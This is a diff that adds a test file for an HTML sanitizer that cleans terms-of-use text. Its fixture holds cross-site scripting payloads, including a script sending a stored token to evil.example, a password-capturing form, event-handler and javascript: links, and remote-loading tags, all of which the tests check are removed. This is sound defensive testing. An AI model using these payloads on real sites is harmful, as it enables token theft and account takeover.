@@ -1,0 +1,83 @@
+import { describe, expect, it } from 'vitest';
+import { sanitizeTermsHtml } from './sanitizeTermsHtml';
+
+const HOSTILE = `
+<h2 onclick="steal()">Termos de Uso</h2>
+<p style="color: red">Texto <b>importante</b> e <a href="https://empresa.example/politica" onmouseover="x()">a política</a>.</p>
+<script>fetch('https://evil.example/?t=' + localStorage.token)</script>
+<img src="https://evil.example/pixel.gif" onerror="alert(1)">
+<img src="x" onerror="alert(2)">
+<img src="data:image/png;base64,iVBORw0KGgo=" alt="carimbo">
+<img srcset="https://evil.example/a.png 1x">
+<iframe src="https://evil.example/frame"></iframe>
+<form action="https://evil.example/login"><input name="password"><button>Entrar</button></form>
+<a href="javascript:alert(3)">clique</a>
+<a href="data:text/html,<script>alert(4)</script>">dados</a>
+<a href="mailto:rh@empresa.example">RH</a>
+<div style="background-image: url(https://evil.example/bg.png)">fundo</div>
+<div style="background: u\\72l(https://evil.example/bg.png)">fundo escapado</div>
+<style>body { background: url(https://evil.example/css.png) }</style>
+<link rel="stylesheet" href="https://evil.example/x.css">
+<meta http-equiv="refresh" content="0;url=https://evil.example">
+<base href="https://evil.example/">
+<svg><image href="https://evil.example/svg.png"/><script>alert(5)</script></svg>
+<object data="https://evil.example/x.swf"></object>
+<embed src="https://evil.example/x.swf">
+<video poster="https://evil.example/p.png" src="https://evil.example/v.mp4"></video>
+<table background="https://evil.example/t.png"><tr><td>célula</td></tr></table>
+<a href="https://empresa.example/ping" ping="https://evil.example/track">rastreio</a>
+`;
+
+function parse(html: string): HTMLElement {
+  const root = document.createElement('div');
+  root.innerHTML = html;
+  return root;
+}
+
+describe('sanitizeTermsHtml', () => {
+  const root = parse(sanitizeTermsHtml(HOSTILE));
+  const html = root.innerHTML;
+
+  it('keeps the text and the harmless formatting', () => {
+    expect(root.querySelector('h2')?.textContent).toBe('Termos de Uso');
+    expect(root.querySelector('b')?.textContent).toBe('importante');
+    expect(root.querySelector('p')?.getAttribute('style')).toBe('color: red');
+    expect(root.querySelector('td')?.textContent).toBe('célula');
+    expect(root.textContent).toContain('fundo escapado');
+  });
+
+  it('leaves nothing that runs', () => {
+    expect(root.querySelectorAll('script, svg, object, embed, iframe')).toHaveLength(0);
+    const withHandlers = [...root.querySelectorAll('*')].filter((el) =>
+      [...el.attributes].some((a) => a.name.toLowerCase().startsWith('on')),
+    );
+    expect(withHandlers).toEqual([]);
+    expect(html).not.toMatch(/javascript:|data:text/i);
+  });
+
+  it('loads nothing from elsewhere', () => {
+    expect(html).not.toContain('evil.example');
+    expect(root.querySelectorAll('style, link, meta, base, form, input, button, video')).toHaveLength(0);
+    const images = [...root.querySelectorAll('img')];
+    expect(images.map((i) => i.getAttribute('src'))).toEqual(['data:image/png;base64,iVBORw0KGgo=']);
+  });
+
+  it('opens links outside the app, without handing them this page', () => {
+    const links = [...root.querySelectorAll('a')];
+    const withHref = links.filter((a) => a.hasAttribute('href'));
+    expect(withHref.map((a) => a.getAttribute('href'))).toEqual([
+      'https://empresa.example/politica',
+      'mailto:rh@empresa.example',
+      'https://empresa.example/ping',
+    ]);
+    for (const a of withHref) {
+      expect(a.getAttribute('target')).toBe('_blank');
+      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+    for (const a of links.filter((l) => !l.hasAttribute('href'))) expect(a.hasAttribute('target')).toBe(false);
+  });
+
+  it.each([null, undefined, ''])('%j gives the empty text', (value) => {
+    expect(sanitizeTermsHtml(value)).toBe('');
+  });
+});
